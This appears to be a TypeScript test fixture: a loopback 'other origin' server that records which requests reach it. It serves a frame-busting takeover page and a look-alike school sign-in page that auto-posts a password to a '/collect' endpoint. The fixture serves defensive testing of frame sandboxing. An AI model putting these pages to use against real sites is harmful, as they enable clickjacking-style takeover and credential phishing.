import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

/** One request that reached the other origin: its method, path and query. */
export type Seen = { method: string; path: string; query: URLSearchParams };

/**
 * The page an attacker would put behind a link into the app: as soon as it loads it tries every
 * way a framed page has to leave its frame (replace the top window, have a form or a link replace
 * it, open windows of its own), then reports that it ran. Each attempt that works lands on
 * "/taken" or "/popup" of this origin, where it is counted.
 */
function takeoverPage(origin: string): string {
  return `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>Another site</title></head>
<body>
<h1>Another site</h1>
<form id="form" action="${origin}/taken" method="get" target="_top"><input type="hidden" name="by" value="form"></form>
<a id="link" href="${origin}/taken?by=link" target="_top">Leave</a>
<script>
  var tried = [];
  function attempt(name, run) { try { run(); tried.push(name + ':ran'); } catch (e) { tried.push(name + ':' + e.name); } }
  attempt('top', function () { top.location.href = '${origin}/taken?by=top'; });
  attempt('parent', function () { parent.location = '${origin}/taken?by=parent'; });
  attempt('open', function () { if (!window.open('${origin}/popup?by=open')) throw new Error('no window'); });
  attempt('open-top', function () { window.open('${origin}/taken?by=open-top', '_top'); });
  attempt('form', function () { document.getElementById('form').submit(); });
  attempt('link', function () { document.getElementById('link').click(); });
  fetch('${origin}/ran?tried=' + encodeURIComponent(tried.join(',')), { mode: 'no-cors' });
</script>
</body></html>`;
}

/**
 * A look-alike of the school's sign-in, as a phishing link would frame it under the app's heading:
 * its script reports that it ran, and its form posts what it is given to this origin.
 */
function signInPage(origin: string): string {
  return `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>Session expired</title></head>
<body>
<h1>Session expired - sign in again</h1>
<form id="form" action="${origin}/collect" method="post">
  <label>Password <input id="password" name="password" type="password" value="lantern-path-42"></label>
  <button type="submit">Sign in</button>
</form>
<script>
  fetch('${origin}/ran?by=sign-in', { mode: 'no-cors' });
  document.getElementById('form').submit();
</script>
</body></html>`;
}

/**
 * A second site on loopback, of another origin than the app and its school: it serves the
 * takeover page and records every request that reaches it, so a journey can tell what a page or a
 * script managed to send or open, without anything leaving the machine.
 */
export class OtherOrigin {
  readonly seen: Seen[] = [];
  private address = '';
  private readonly server: Server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', this.origin);
    this.seen.push({ method: request.method ?? 'GET', path: url.pathname, query: url.searchParams });
    const pages: Record<string, (origin: string) => string> = { '/takeover.html': takeoverPage, '/sign-in.html': signInPage };
    const page = Object.prototype.hasOwnProperty.call(pages, url.pathname) ? pages[url.pathname] : undefined;
    const body = page?.(this.origin) ?? '<!DOCTYPE html><title>Another site</title>';
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
    response.end(body);
  });

  static async start(): Promise<OtherOrigin> {
    const other = new OtherOrigin();
    await new Promise<void>((resolve) => other.server.listen(0, '127.0.0.1', resolve));
    other.address = `http://127.0.0.1:${(other.server.address() as AddressInfo).port}`;
    return other;
  }

  /** Scheme, host and port: another port on loopback is another origin than the app's. */
  get origin(): string {
    return this.address;
  }

  /** The requests for this path so far. */
  requestsFor(path: string): Seen[] {
    return this.seen.filter((request) => request.path === path);
  }

  /** Waits until a request for this path has arrived; fails after the given time. */
  async waitFor(path: string, timeout = 15_000): Promise<Seen> {
    const deadline = Date.now() + timeout;
    while (Date.now() < deadline) {
      const found = this.requestsFor(path)[0];
      if (found) return found;
      await new Promise((resolve) => setTimeout(resolve, 50));
    }
    throw new Error(`no request for ${path} reached ${this.origin} within ${timeout} ms`);
  }

  async stop(): Promise<void> {
    this.server.closeAllConnections();
    await new Promise<void>((resolve) => this.server.close(() => resolve()));
  }
}
